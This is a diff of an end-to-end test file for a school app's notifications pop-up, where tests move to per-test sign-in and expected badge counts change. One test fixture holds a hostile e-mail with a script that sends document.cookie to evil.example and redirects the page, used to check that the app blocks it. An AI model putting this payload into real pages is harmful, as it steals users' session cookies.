@@ -1,12 +1,12 @@
 import { AxeBuilder } from '@axe-core/playwright';
 import type { Frame, Page } from 'playwright-core';
-import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
 
 import { DEMO_PASSWORD, MATRICULATION, USERNAME } from '../server/seed/people';
 
 import type { TestApp } from './harness';
 import { openApp, shownPage, signIn, startApp } from './harness';
-import { apiCalls, BUILD_TIMEOUT, storedValues, switcherOf } from './studentScreens';
+import { apiCalls, BUILD_TIMEOUT, signedInGuardian, storedValues, switcherOf } from './studentScreens';
 
 let app: TestApp;
 let page: Page;
@@ -55,9 +55,16 @@ async function emailFrame(): Promise<Frame> {
 
 beforeAll(async () => {
   app = await startApp();
+});
+
+// Each test starts from the seeded school and signs in on a page of its own.
+beforeEach(async () => {
   await app.reset();
-  page = await app.newPage();
-  await page.addInitScript(() => {
+});
+
+/** The guardian on her home screen, whose synchronisation has stored the four unread communications. */
+async function guardianWithUnread(): Promise<void> {
+  page = await signedInGuardian(app, () => {
     const calls: string[] = [];
     Object.defineProperty(window, '__opened', { value: calls });
     window.open = ((url?: string | URL) => {
@@ -65,13 +72,14 @@ beforeAll(async () => {
       return null;
     }) as typeof window.open;
   });
-  await openApp(app, page);
-  await signIn(page, USERNAME.mariana, DEMO_PASSWORD);
-  await page.waitForURL(/\/home\/\d+$/, { timeout: BUILD_TIMEOUT });
-  await switcherOf(page).locator('.student-slide').nth(1).waitFor({ timeout: BUILD_TIMEOUT });
-  // The home screen's synchronisation has stored the four unread communications.
   await badge().filter({ hasText: /^4$/ }).waitFor({ timeout: BUILD_TIMEOUT });
-});
+}
+
+/** The same, with the pop-up open. */
+async function popupOverHome(): Promise<void> {
+  await guardianWithUnread();
+  await openPopup();
+}
 
 afterAll(async () => {
   await app?.close();
@@ -79,6 +87,7 @@ afterAll(async () => {
 
 describe('the notifications pop-up', () => {
   it('opens over the home screen with the stored communications, newest first, unread ones marked, without a request', async () => {
+    await guardianWithUnread();
     await app.clearLog();
     await openPopup();
     const shown = await cards().evaluateAll((list) =>
@@ -105,6 +114,7 @@ describe('the notifications pop-up', () => {
   });
 
   it('opening an unread card takes its mark away, sends the read mark and counts the badge down by one; a reopening shows it read', async () => {
+    await popupOverHome();
     await app.clearLog();
     await openCard('Horário de funcionamento nas férias');
     await expect(detail().getByText('18/12/2026 16:45:00').isVisible()).resolves.toBe(true);
@@ -126,19 +136,21 @@ describe('the notifications pop-up', () => {
   });
 
   it('opening a read card sends the read mark again and leaves the badge as it was', async () => {
+    await popupOverHome();
     await app.clearLog();
-    await openCard('Horário de funcionamento nas férias');
-    await expect.poll(readMarks).toEqual(['LeituraEmailComunicacao?codigo=1205']);
+    await openCard('Boleto da matrícula 2027 disponível');
+    await expect.poll(readMarks).toEqual(['LeituraEmailComunicacao?codigo=1206']);
     await popup().getByRole('button', { name: 'Fechar notificação' }).click();
     await openCard('Boleto da matrícula 2027 disponível');
     await expect
       .poll(readMarks)
-      .toEqual(['LeituraEmailComunicacao?codigo=1205', 'LeituraEmailComunicacao?codigo=1206']);
-    await expect(badge().textContent()).resolves.toBe('3');
+      .toEqual(['LeituraEmailComunicacao?codigo=1206', 'LeituraEmailComunicacao?codigo=1206']);
+    await expect(badge().textContent()).resolves.toBe('4');
     await popup().getByRole('button', { name: 'Fechar notificação' }).click();
   });
 
   it('hands a link of the content to the system browser over https, and the detail stays', async () => {
+    await popupOverHome();
     await openCard('Calendário da recuperação final');
     const before = page.url();
     await detail().getByRole('link', { name: 'nosso site' }).click();
@@ -154,7 +166,7 @@ describe('the notifications pop-up', () => {
   });
 
   it('"Ver e-mail" shows the e-mail; its links and "Abrir no navegador >" go to the system browser while the app stays', async () => {
-    await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened.splice(0));
+    await popupOverHome();
     await openCard('Horário de funcionamento nas férias');
     await app.clearLog();
     await detail().getByRole('button', { name: 'Ver e-mail' }).click();
@@ -185,8 +197,8 @@ describe('the notifications pop-up', () => {
       "<script>parent.postMessage('https://evil.example/?' + document.cookie, '*'); top.location.href = 'https://evil.example/';</script>" +
       '<img src="data:," onerror="top.location.href=\'https://evil.example/\'">' +
       '</body></html>';
+    await popupOverHome();
     await app.addRule({ path: 'api/app/GetEmailByID', body: JSON.stringify(hostile), times: 1 });
-    await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened.splice(0));
     const before = page.url();
     await openCard('Horário de funcionamento nas férias');
     await detail().getByRole('button', { name: 'Ver e-mail' }).click();
@@ -234,16 +246,15 @@ describe('the notifications pop-up', () => {
   });
 
   it('opens from the menu screen too, with the same unread count', async () => {
-    // Two unread ones were opened by the link checks above.
-    await expect(badge().textContent()).resolves.toBe('1');
+    await guardianWithUnread();
     await switcherOf(page)
       .locator(`.student-slide[data-matriculation="${MATRICULATION.ana}"] button`)
       .click();
     await page.waitForURL(new RegExp(`/menu/\\d+\\?matriculation=${MATRICULATION.ana}$`));
-    await expect.poll(() => badge().textContent()).toBe('1');
+    await expect.poll(() => badge().textContent()).toBe('4');
     await openPopup();
     await expect(cards().count()).resolves.toBe(8);
-    await expect(cards().getByText('não lida', { exact: true }).count()).resolves.toBe(1);
+    await expect(cards().getByText('não lida', { exact: true }).count()).resolves.toBe(4);
     await closePopup();
     await expect(badge().isVisible()).resolves.toBe(true);
   });
